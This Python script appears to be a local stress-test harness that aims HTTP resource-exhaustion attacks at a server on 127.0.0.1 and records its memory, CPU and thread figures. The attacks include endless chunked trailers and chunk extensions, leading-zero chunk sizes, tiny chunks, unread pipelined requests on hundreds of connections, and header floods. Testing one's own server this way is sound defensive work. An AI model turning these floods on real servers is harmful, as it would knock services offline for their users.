#!/usr/bin/env python3
"""Second round on the wire: bytes that enter the server faster than a request's head or body cap
would seem to allow. Each shape prints the bytes the attacker got in, the agent's peak resident
memory over idle, CPU time and threads, and the prober's /health and paired /host figures.

Shapes (--only NAME,NAME):
  trailers     a chunked POST whose last chunk is followed by trailer lines sent as fast as the
               agent takes them, for up to 6 s on 8 connections
  chunkext     a chunked POST whose first chunk-size line carries an endless extension (";a=aaaa...")
  zeros        a chunk size written with endless leading zeros ("0000...")
  tinychunks   1-byte chunks: 1 MiB of body costs 6 MiB on the wire, 8 connections
  pipeunread   200 connections each pipelining 5,000 GET /health and never reading a reply
  pipehost     the same with paired GET /host (a larger reply)
  pipe50, pipe400  the same with 50 or 400 connections (how the CPU grows with them)
  pipe1       one connection pipelining 5,000 GET /health, never reading: the agent's CPU meanwhile
  pipe1host   the same with /host
  headflood    8 connections each sending an endless header value at full speed
"""
import os
import socket
import sys
import threading
import time

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
import attacklib as A  # noqa: E402


def figures(t):
    return "cpu %.2f s, threads %d, rss %.1f MB, hwm %.1f MB" % (t.cpu_s(), t.threads(), t.rss_mb(), t.hwm_mb())


def stream(prefix, filler, seconds=6.0, conns=8):
    """Each of `conns` connections sends `prefix`, then `filler` over and over until the agent stops
    taking it or `seconds` pass. Returns (bytes sent in all, how each connection ended)."""
    sent = [0]
    ends = []
    lock = threading.Lock()

    def one():
        n = 0
        why = "time"
        try:
            s = socket.create_connection(("127.0.0.1", A.PORT), timeout=3)
            s.sendall(prefix)
            n += len(prefix)
            end = time.monotonic() + seconds
            while time.monotonic() < end:
                s.sendall(filler)
                n += len(filler)
            s.settimeout(3)
            try:
                d = s.recv(200)
                why = "time; reply %r" % d[:40]
            except OSError as e:
                why = "time; no reply (%s)" % type(e).__name__
        except OSError as e:
            why = type(e).__name__
            try:
                s.settimeout(1)
                d = s.recv(200)
                if d:
                    why += " after reply %r" % d[:40]
            except Exception:  # noqa: BLE001
                pass
        with lock:
            sent[0] += n
            ends.append(why)
        try:
            s.close()
        except Exception:  # noqa: BLE001
            pass

    th = [threading.Thread(target=one) for _ in range(conns)]
    for x in th:
        x.start()
    for x in th:
        x.join()
    return sent[0], ends


def report_stream(t, prefix, filler, **kw):
    sent, ends = stream(prefix, filler, **kw)
    print("  sent %.1f MB in all; endings: %s" % (sent / 1e6, sorted(set(ends))[:4]))
    print("  " + figures(t))


CHUNKED = b"POST /pair/approve HTTP/1.1\r\n" + A.HOST + b"Transfer-Encoding: chunked\r\n\r\n"


def shape_trailers(t):
    report_stream(t, CHUNKED + b"1\r\na\r\n0\r\n", b"X-T: " + b"b" * 1000 + b"\r\n")


def shape_chunkext(t):
    report_stream(t, CHUNKED + b"1;a=", b"a" * 4096)


def shape_zeros(t):
    report_stream(t, CHUNKED, b"0" * 4096)


def shape_tinychunks(t):
    report_stream(t, CHUNKED, b"1\r\na\r\n" * 1000)


def shape_headflood(t):
    report_stream(t, b"GET /health HTTP/1.1\r\n" + A.HOST + b"X-A: ", b"a" * 4096)


def pipeline(t, path, conns=200, per=5000):
    req = b"GET " + path + b" HTTP/1.1\r\n" + A.HOST + b"\r\n"
    socks = []
    sent = 0
    blocked = 0
    for _ in range(conns):
        try:
            s = socket.create_connection(("127.0.0.1", A.PORT), timeout=3)
            s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4096)
        except OSError:
            continue
        socks.append(s)
        s.setblocking(False)
        data = req * per
        try:
            while data:
                n = s.send(data)
                sent += n
                data = data[n:]
        except BlockingIOError:
            blocked += 1
        except OSError:
            pass
    print("  %d connections, %.1f MB of requests taken, %d stopped taking" % (len(socks), sent / 1e6, blocked))
    for i in range(8):
        time.sleep(1)
        print("  t+%ds %s" % (i + 1, figures(t)), flush=True)
    for s in socks:
        s.close()
    time.sleep(1)
    print("  closed: " + figures(t))


SHAPES = {
    "trailers": shape_trailers,
    "chunkext": shape_chunkext,
    "zeros": shape_zeros,
    "tinychunks": shape_tinychunks,
    "headflood": shape_headflood,
    "pipeunread": lambda t: pipeline(t, b"/health"),
    "pipehost": lambda t: pipeline(t, b"/host"),
    "pipe50": lambda t: pipeline(t, b"/health", conns=50),
    "pipe400": lambda t: pipeline(t, b"/health", conns=400),
    "pipe1": lambda t: pipeline(t, b"/health", conns=1),
    "pipe1host": lambda t: pipeline(t, b"/host", conns=1),
}


def main():
    A.run_shapes(A.base_args(__doc__).parse_args(), SHAPES, settle=0.5)


if __name__ == "__main__":
    main()
